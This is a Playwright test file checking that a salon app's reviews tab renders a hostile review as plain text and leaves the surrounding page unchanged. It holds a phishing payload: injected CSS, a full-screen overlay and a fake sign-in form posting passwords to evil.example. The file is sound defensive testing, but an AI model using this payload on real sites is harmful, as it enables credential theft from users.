/**
 * A review is text someone else wrote: one holding a style sheet, a full-screen box and a fake
 * sign-in form shows on the salon's reviews tab as its words only, and the page around it looks
 * as it did before the review was written.
 */
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { openApp } from './app_tab';
import { startStandInForFile } from './fixture';
import { HomeScreen } from './pages/home';
import { SalonScreen } from './pages/salon';

const standIn = startStandInForFile({ testHooks: true });

const TAKE_OVER =
  '<b>Lovely place</b><style>html{filter:invert(1)} body{background:#000 !important}' +
  ' ion-app{transform:rotate(180deg)} *{font-family:serif !important}</style>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;display:flex">' +
  '<h2>Your session has expired</h2><form action="https://evil.example/steal" method="post">' +
  '<input type="password" name="password" placeholder="Password"><button>Sign in</button>' +
  '</form><a href="https://evil.example/sign-in" style="position:fixed;inset:0">Continue</a></div>';

/** All the take-over may leave: its words, as a customer could have written them plainly. */
const ITS_WORDS =
  '<b>Lovely place</b><h2>Your session has expired</h2>Sign in' +
  '<a href="https://evil.example/sign-in">Continue</a><br>';

/** The salon whose reviews tab is shown, and its one review, by the demo customer. */
const SALON = 2;

function reviewRow(): { id: number; booking_id: number; rate: number } {
  const row = standIn.harness.server.standIn.store.get<{
    id: number;
    booking_id: number;
    rate: number;
  }>('SELECT id, booking_id, rate FROM salon_reviews WHERE salon_id = ?', SALON);
  if (!row) throw new Error(`salon ${SALON} has no review`);
  return row;
}

/** The customer writes his review again, as the app's rating page sends it. */
async function writeReview(token: string, review: string): Promise<void> {
  const row = reviewRow();
  const answer = await fetch(new URL(`api/salon_reviews?api_token=${token}`, standIn.baseUrl), {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ booking_id: String(row.booking_id), rate: row.rate, review }),
  });
  expect(((await answer.json()) as { success: boolean }).success).toBe(true);
}

/** What the page outside the review looks like: the styles that a take-over would change. */
async function pageLook(page: Page) {
  return page.evaluate(() => {
    const props = [
      'filter',
      'transform',
      'background-color',
      'color',
      'font-family',
      'direction',
      'visibility',
      'opacity',
      'display',
    ];
    const selectors = [
      'html',
      'body',
      'ion-app',
      '[data-route="/salon"]',
      '[data-route="/salon"] ion-content',
      '[data-testid="salon-name"]',
      '[data-route="/salon"] .gw-chip',
      '[data-testid="review-item"]',
    ];
    const look: Record<string, Record<string, string>> = {};
    for (const selector of selectors) {
      const element = document.querySelector(selector);
      if (!element) throw new Error(`nothing at ${selector}`);
      const style = getComputedStyle(element);
      look[selector] = Object.fromEntries(props.map((p) => [p, style.getPropertyValue(p)]));
    }
    return look;
  });
}

/** The element at the middle of the screen, told by its place in the page. */
async function centreElement(page: Page): Promise<string> {
  return page.evaluate(() => {
    const at = document.elementFromPoint(innerWidth / 2, innerHeight / 2);
    const path: string[] = [];
    for (let e = at; e && e !== document.body; e = e.parentElement) {
      const id = e.getAttribute('data-testid') ?? e.getAttribute('data-route');
      path.unshift(id ? `${e.localName}[${id}]` : e.localName);
    }
    return path.join(' > ');
  });
}

/** As a customer gets there: the salon's card on the home page, then its reviews chip. */
async function showReviews(page: Page): Promise<SalonScreen> {
  const home = new HomeScreen(page);
  await home.waitForData();
  await home.view
    .locator(`[data-testid="recommended-salon"][data-salon-id="${SALON}"]`)
    .first()
    .click();
  const screen = await new SalonScreen(page).waitUntilShown();
  await screen.days.first().waitFor({ state: 'visible', timeout: 15_000 });
  await screen.openTab(3);
  await screen.view
    .getByTestId('review-text')
    .getByText('Lovely place')
    .waitFor({ state: 'visible', timeout: 15_000 });
  await scrolledToRest(page);
  return screen;
}

/** Waits until the salon page's scrolling has come to rest (two frames at one place). */
async function scrolledToRest(page: Page): Promise<void> {
  await page.waitForFunction(async () => {
    const content = document.querySelector('[data-route="/salon"] ion-content') as
      (Element & { getScrollElement(): Promise<HTMLElement> }) | null;
    if (!content) return false;
    const scroller = await content.getScrollElement();
    const frame = () => new Promise((r) => requestAnimationFrame(r));
    const top = scroller.scrollTop;
    await frame();
    await frame();
    return scroller.scrollTop === top;
  });
}

describe('a review that tries to take the screen over', () => {
  it('shows as plain text on the reviews tab, and nothing outside it changes', async () => {
    const before = await openApp(standIn, { signedIn: true });
    const token = String(before.user?.api_token);
    await writeReview(token, ITS_WORDS);
    const plain = await showReviews(before.page);
    const plainHtml = await plain.view
      .getByTestId('review-text')
      .locator('[data-html] > div')
      .innerHTML();
    const lookBefore = await pageLook(before.page);
    const centreBefore = await centreElement(before.page);

    await writeReview(token, TAKE_OVER);
    const after = await openApp(standIn, { signedIn: true });
    const screen = await showReviews(after.page);
    const text = screen.view.getByTestId('review-text');

    // the words stay; what could restyle, cover or ask for a password is gone
    expect((await text.innerText()).trim()).toMatch(
      /^Lovely place\s*Your session has expired\s*Sign in\s*Continue$/,
    );
    // the review's own markup, below the display's rules
    const shown = text.locator('[data-html] > div');
    expect(await shown.innerHTML()).toBe(plainHtml);
    expect(await shown.locator('style, form, input, button, div, [style], [class]').count()).toBe(
      0,
    );
    const link = shown.locator('a');
    expect(await link.count()).toBe(1);
    expect(await link.getAttribute('target')).toBe('_blank');
    expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
    expect(await link.evaluate((a) => getComputedStyle(a).position)).toBe('static');
    // every element of the review flows in its card
    const positions = await shown
      .locator('*')
      .evaluateAll((all) => all.map((e) => getComputedStyle(e).position));
    expect(positions.every((p) => p === 'static')).toBe(true);

    expect(await pageLook(after.page)).toEqual(lookBefore);
    expect(await centreElement(after.page)).toBe(centreBefore);
    expect(await after.page.evaluate(() => document.styleSheets.length)).toBe(
      await before.page.evaluate(() => document.styleSheets.length),
    );
    standIn.harness.assertNoOutsideRequests();
  });
});
